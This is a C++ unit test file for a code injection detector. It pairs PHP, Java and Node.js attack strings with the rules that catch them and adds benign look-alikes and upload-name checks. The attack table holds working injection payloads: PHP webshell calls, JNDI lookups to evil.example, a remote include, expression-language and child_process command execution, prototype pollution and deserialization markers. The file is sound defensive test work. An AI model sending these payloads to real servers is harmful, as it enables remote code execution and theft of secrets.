// Server-side code injection detector: PHP, Java and Node.js attacks with
// the rule each is caught by, and snippets and prose that name the same
// functions without their call or structure shape, which must pass.
#include <gtest/gtest.h>

#include <cstdio>
#include <iterator>
#include <string>

#include "filter/detect/code_injection.h"
#include "tests/filter/detect_tables.h"

namespace nb::detect {
namespace {

using test::Attack;

const Attack kAttacks[] = {
    // PHP.
    {"<?php system($_GET['c']); ?>", "php-tag", "<?php"},
    {"<?=`id`?>", "php-tag", "<?="},
    {"eval(base64_decode('aWQ='))", "php-call", "eval("},
    {"x=1;system('id');", "php-call", nullptr},
    {"passthru ( $cmd )", "php-call", nullptr},
    {"assert/**/($_POST[x])", "php-call", nullptr},
    {"phpinfo()", "php-call", nullptr},
    {"shell_exec(\"ls\")", "php-call", nullptr},
    {"include $_GET['page'];", "php-call", nullptr},
    {"require_once('http://evil.example/x.txt')", "php-call", nullptr},
    {"$_GET['f']($_GET['a'])", "php-superglobal-call", nullptr},
    {"@$_POST[x](1)", "php-superglobal-call", nullptr},
    {"preg_replace('/.*/e', $_GET['c'], '')", "php-regex-eval", nullptr},
    {"/.*/e", "php-regex-eval", nullptr},
    {"O:8:\"stdClass\":1:{s:1:\"a\";i:1;}", "php-object", "O:"},
    {"a:1:{i:0;O:4:\"Evil\":0:{}}", "php-object", nullptr},
    // Java.
    {"${jndi:ldap://evil.example/a}", "jndi-lookup", "${jndi:ldap://evil.example/a}"},
    {"${${lower:j}${upper:n}di:ldap://x/a}", "jndi-lookup", nullptr},
    {"${${::-j}${::-n}${::-d}${::-i}:rmi://x/y}", "jndi-lookup", nullptr},
    {"${${env:NOPE:-j}ndi:dns://x}", "jndi-lookup", nullptr},
    {"Mozilla ${env:AWS_SECRET_ACCESS_KEY}", "lookup", nullptr},
    {"${T(java.lang.Runtime).getRuntime().exec('id')}", "expression-language", nullptr},
    {"#{request.getClass().getClassLoader()}", "expression-language", nullptr},
    {"%{(#_memberAccess['allowStaticMethodAccess']=true)}", "expression-language", nullptr},
    {"{{''.__class__.__mro__[1].__subclasses__()}}", "expression-language", nullptr},
    {"${7*7}", "template-probe", "${7*7}"},
    {"{{ 7 * 7 }}", "template-probe", nullptr},
    {"java.lang.Runtime.getRuntime().exec(\"id\")", "java-class", nullptr},
    {"<object class=\"java.lang.ProcessBuilder\">", "java-class", nullptr},
    {"[\"com.sun.rowset.JdbcRowSetImpl\",{\"dataSourceName\":\"ldap://x\"}]", "java-class",
     nullptr},
    {"java.lang.Runtime", "java-class", nullptr},
    {"class.module.classLoader.resources.context.parent.pipeline.first.pattern", "java-class",
     nullptr},
    {"rO0ABXNyABFqYXZh", "serialized-object", "rO0AB"},
    {std::string("\xac\xed\x00\x05sr", 6), "serialized-object", nullptr},
    {"AAEAAAD/////AQAAAAAAAAAMAgAAAF", "serialized-object", nullptr},
    // Node.js.
    {"require('child_process').exec('id')", "node-module", "child_process"},
    {"process.mainModule.require('fs')", "node-module", nullptr},
    {"this.constructor.constructor('return process')()", "constructor-escape", nullptr},
    {"x['constructor']['constructor']('code')()", "constructor-escape", nullptr},
    {"a[__proto__][admin]=1", "prototype-pollution", "__proto__"},
    {"{\"__proto__\":{\"isAdmin\":true}}", "prototype-pollution", nullptr},
    {"a[constructor][prototype][admin]=1", "prototype-pollution", nullptr},
    {"{\"rce\":\"_$$ND_FUNC$$_function(){require('x')}()\"}", "serialized-object", nullptr},
    // Java in base64: a gadget name, a fragment cut at another alignment,
    // the stream header after two bytes, a runtime class name alone.
    {"state=b3JnLmFwYWNoZS5jb21tb25zLmNvbGxlY3Rpb25zLmZ1bmN0b3JzLkludm9rZXJUcmFuc2Zvcm1lcg", "base64-gadget",
     "b3JnLmFwYWNoZS5jb21tb25zLmNvbGxlY3Rpb25zLmZ1bmN0b3JzLkludm9rZXJUcmFuc2Zvcm1lcg"},
    {"9yZy5hcGFjaGUuY29tbW9ucy5jb2xsZWN0aW9ucy5mdW5jdG9ycy5JbnZva2VyVHJhbnNmb3JtZXI", "base64-gadget", nullptr},
    {"AACs7QAFc3IA", "base64-gadget", nullptr},
    {"cnVudGltZQ", "base64-gadget", nullptr},
    // A gadget library's package as a type id; more gadget classes.
    {"com.opensymphony.xwork2", "type-id", nullptr},
    {"org.omg.CORBA.ORB", "type-id", nullptr},
    {"runtime.clonetransformer", "java-class", "clonetransformer"},
    {"x.PrototypeSerializationFactory", "java-class", nullptr},
    {"runtime.whileclosure", "java-class", "whileclosure"},
    // PHP variable functions: blanks or comments before the call, nested
    // indexes, a function name as a value that is then called.
    {"$OOO0000O0 (16)", "php-variable-call", nullptr},
    {"$_aB_4c[5]['d'] /*x*/ (17)", "php-variable-call", nullptr},
    {"$__[$_[1]](7)", "php-variable-call", nullptr},
    {"(system)('uname')", "php-variable-call", "system"},
    {"(string)\"system\"('uname')", "php-variable-call", nullptr},
    {"(/* c */system)(ls/* c */)", "php-variable-call", nullptr},
    {"[ system ] [ 0 ] ( ls )", "php-variable-call", nullptr},
    // Process, network and file functions; a call opened where the value
    // ends; blanks before the call.
    {"pfsockopen('10.0.0.9', 4444)", "php-call", "pfsockopen("},
    {"CURL_init()", "php-call", nullptr},
    {"posix_getuid()", "php-call", nullptr},
    {"chroot\t('/')", "php-call", nullptr},
    {"x;gethostbyname(", "php-call", "gethostbyname("},
    // Settings given a value, at the start, after php-cgi's -d or a new line.
    {"allow_url_include=1", "php-ini", "allow_url_include="},
    {"-d auto_prepend_file = php://input", "php-ini", nullptr},
    {"a=1\nsession.save_path=/tmp/x", "php-ini", nullptr},
    // Superglobals read where PHP code starts the value, or named alone.
    {"$_SERVER['HTTP_HOST'];", "php-superglobal", "$_SERVER['HTTP_HOST']"},
    {" @$_cookie{x}", "php-superglobal", nullptr},
    {"$_FILES", "php-superglobal", nullptr},
    // Callees built from strings, arrays and constants.
    {"(ex.(ec))('id')", "php-built-call", nullptr},
    {"('sys'.'tem') ( $_GET[1] )", "php-built-call", nullptr},
    {"(int)\"pas\".\"sthru\" ('id')", "php-built-call", nullptr},
    {"(['exec'])[0]('id')", "php-built-call", nullptr},
    {"define('f','ex'.'ec');(f)/**/('id')", "php-built-call", nullptr},
    {"define('g',[['a']]);(g)[0][0]('id')", "php-built-call", nullptr},
    {"(array) {[passthru][0]} ('id')", "php-built-call", nullptr},
    // Variables with comments and line comments between their accessors.
    {"$_x/*a*/[@1]/*b*/[@2] (3)", "php-variable-call", nullptr},
    {"$_x #a\n\t[1]//b\n['c'] (4)", "php-variable-call", nullptr},
    {"$ {@_.__}(9);", "php-variable-call", nullptr},
    // Node.js: code built from strings, serialised functions.
    {"eval(String.fromCharCode(97,108))", "node-code", nullptr},
    {"eval ( atob('YWxlcnQ=') )", "node-code", nullptr},
    {"new  Function ('return this')", "node-code", nullptr},
    {"module.exports = function(){}", "node-code", nullptr},
    {"{\"__js_function\":\"function(){}\"}", "serialized-object", "__js_function"},
    {"eyJyY2UiOiJfJCRORF9GVU5DJCRfZnVuY3Rpb24oKXt9KCkifQ", "serialized-object", nullptr},
};

const char* const kBenign[] = {
    "The eval function is evil",
    "system (see above) works",
    "exec(utive) summary",
    "Use java.lang.Runtime carefully",
    "I love Java and PHP",
    "Hello ${name}, welcome",
    "Total: ${price} incl. tax",
    "{{user.name}} wrote",
    "#{id} is the order",
    "50% off {this week}",
    "O'Brien: 3:2 win",
    "constructor of the house",
    "process the main module first",
    "the child process exited",
    "<?xml version=\"1.0\"?><a>1</a>",
    "I include \"free\" shipping",
    "require a login",
    "rock-solid aced it",
    "a:b:c",
    "/home/e",
    // Base64 that decodes to nothing of a gadget chain: a JWT, a PNG, text
    // that mentions the runtime; capitalised words and identifiers.
    "eyJhbGciOiJIUzI1NiIsInR5cCI6IkpXVCJ9.eyJzdWIiOiIxMjM0NTY3ODkwIn0.SflKxwRJSMeKKF2QT4fwpMeJf36POk6yJV_adQssw5c",
    "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==",
    "VGhlIHJ1bnRpbWUgZW52aXJvbm1lbnQgaXMgcmVhZHk=",
    "eyJydW50aW1lIjoibm9kZWpzMjAueCIsImhhbmRsZXIiOiJpbmRleC5tYWluIn0=",
    "McDonaldsBurgerKing",
    "a forclosure notice. whileclosure",
    "$HOME (your folder)",
    "Price $total (incl. tax)",
    "[system](https://example.org/docs)",
    "(we use the system) (see above)",
    "He said \"system\"(sic) twice",
    "3f2c9a1e-7b4d-4c1a-9e2f-0a5b6c7d8e9f",
    "org.example.shop",
    "java.io",
    // Snippets and prose near the new PHP and Node.js shapes.
    "Use gethostbyname to resolve names",
    "socket.gethostbyname('example.org')",
    "fs.unlink('old.log', done)",
    "os.chmod('run.sh', 0o755)",
    "session timeout = 30 minutes",
    "my session.token is 5",
    "reset display_errors in php.ini",
    "echo $_GET['id'] prints nothing",
    "What does $_SERVER do?",
    "$_S ERVER['x'];",
    "require('debug')('app')",
    "connect(mapState)(Component)",
    "(function(){ return 1; })('x')",
    "(see above)('quoted')",
    "He said \"yes\" (\"oui\" in French)",
    "console.log('x'); alert(\"hi\")",
    "eval(code)",
    "new Function",
    "the new Function object",
    "exports.module = x",
    "We use module.exports = x in every file",
    "__js_functions_list",
    "",
};

TEST(DetectCodeInjection, CatchesEachAttack) {
  test::ExpectEachCaught("code injection", kAttacks, [](std::string_view in) { return DetectCodeInjection(in); });
}

TEST(DetectCodeInjection, PassesBenignLookAlikes) {
  test::ExpectNoneFlagged("code injection", kBenign, [](std::string_view in) { return DetectCodeInjection(in); });
}

// Lookups nested deeper than the stack follows, unterminated bodies and
// comments, and long runs of openers stay bounded and never read past the
// input.
TEST(DetectCodeInjection, LongAndDeepInputsStayBounded) {
  std::string deep;
  for (int i = 0; i < 100; ++i) deep += "${";
  EXPECT_FALSE(DetectCodeInjection(deep).detected);
  // Deeper than the stack follows: read to the end without a fault.
  const CodeInjectionResult past = DetectCodeInjection(deep + "::-j}ndi:x}");
  EXPECT_LE(static_cast<size_t>(past.offset) + past.length, deep.size() + 11);
  EXPECT_FALSE(DetectCodeInjection(std::string(100000, '{')).detected);
  EXPECT_FALSE(DetectCodeInjection("${" + std::string(100000, 'a')).detected);
  std::string comments;
  for (int i = 0; i < 20000; ++i) comments += "eval/*";
  EXPECT_FALSE(DetectCodeInjection(comments).detected);
  std::string globals;
  for (int i = 0; i < 20000; ++i) globals += "$_GET[";
  EXPECT_FALSE(DetectCodeInjection(globals).detected);
  std::string many;
  for (int i = 0; i < 5000; ++i) many += "Hello ${name} ";
  const CodeInjectionResult far = DetectCodeInjection(many + "${jndi:x}");
  ASSERT_TRUE(far.detected);
  EXPECT_EQ(far.offset, many.size());
}

// What each sensitivity adds: the lowest level that flags the input (4:
// none does); every level above it flags it too.
struct Leveled {
  std::string_view input;
  int first;
};

TEST(DetectCodeInjection, SensitivityLevels) {
  const Leveled cases[] = {
      {"${jndi:ldap://x/a}", 1},
      {"eval($_POST[a])", 1},
      {"java.lang.Runtime.getRuntime().exec(\"id\")", 1},
      {"{{7*7}}", 2},
      {"java.lang.Runtime", 2},
      {"InvokerTransformer", 3},
      {"aced0005737200", 3},
      {"Use java.lang.Runtime carefully", 3},
      {"system(ls)", 3},
      {"java.io.FileInputStream", 2},
      {"org.apache.commons.io.FileUtils", 2},
      {"com.opensymphony.xwork2", 2},
      {"cnVudGltZQ", 2},
      {"${$a->b}(200)", 1},
      {"$f($x)", 1},
      {"x.InvokerTransformer", 1},
      {"java.io", 4},
      {"java 1.8 download", 4},
      {"price: $5 (cash)", 4},
      {"$(document).ready(f)", 4},
      {"the eval function", 4},
      {"{{user.name}}", 4},
      {"chr(123)", 3},
      {"base64_decode", 3},
      {"Shell_exec", 3},
      {"the system is down", 4},
      {"x=1; $_GET['a'];", 3},
      {"I like module.exports = {}", 3},
      {"allow_url_include=On", 1},
      {"(sy.st.em)('id')", 1},
  };
  for (const Leveled& c : cases) {
    for (int level = 1; level <= 3; ++level) {
      EXPECT_EQ(DetectCodeInjection(c.input, level).detected, level >= c.first) << c.input << " at level " << level;
    }
  }
}

// The policy switches PHP, Java and Node.js apart: each shape is read only
// for its language.
TEST(DetectCodeInjection, LanguagesApart) {
  const struct {
    std::string_view input;
    unsigned language;
  } cases[] = {
      {"<?php system($_GET[c]); ?>", kCodePhp},
      {"O:8:\"stdClass\":0:{}", kCodePhp},
      {"${jndi:ldap://x/a}", kCodeJava},
      {"rO0ABXNyABFqYXZh", kCodeJava},
      {"{\"__proto__\":{\"admin\":true}}", kCodeNode},
      {"global.process.mainModule.require('child_process')", kCodeNode},
      {"__proto__", kCodeNode},
  };
  for (const auto& c : cases) {
    for (unsigned language : {kCodePhp, kCodeJava, kCodeNode}) {
      EXPECT_EQ(DetectCodeInjection(c.input, 2, language).detected, language == c.language)
          << c.input << " read as " << language;
    }
  }
}

// The name of an uploaded file as a PHP server would store and run it.
TEST(DetectCodeInjection, ScriptUploads) {
  const struct {
    std::string_view name;
    bool flagged;
  } cases[] = {
      {"a.php", true},
      {"shell.PHP5", true},
      {"fda.phtml......", true},
      {"x.php.  ", true},
      {"upload/dir/a.phar", true},
      {"C:\\temp\\b.pht", true},
      {"a.php::$DATA", true},
      {"photo.php.jpg", true},
      {"fthi/sfewfda.phtml987...", false},
      {"report.pdf", false},
      {"php-notes.txt", false},
      {"my.phpbook.epub", false},
      {"index.html", false},
      {"", false},
      {"...", false},
  };
  for (const auto& c : cases) {
    const CodeInjectionResult r = DetectScriptUpload(c.name);
    EXPECT_EQ(r.detected, c.flagged) << c.name;
    if (r.detected) {
      EXPECT_EQ(r.rule, "php-upload");
      EXPECT_LE(static_cast<size_t>(r.offset) + r.length, c.name.size());
    }
  }
}

}  // namespace
}  // namespace nb::detect
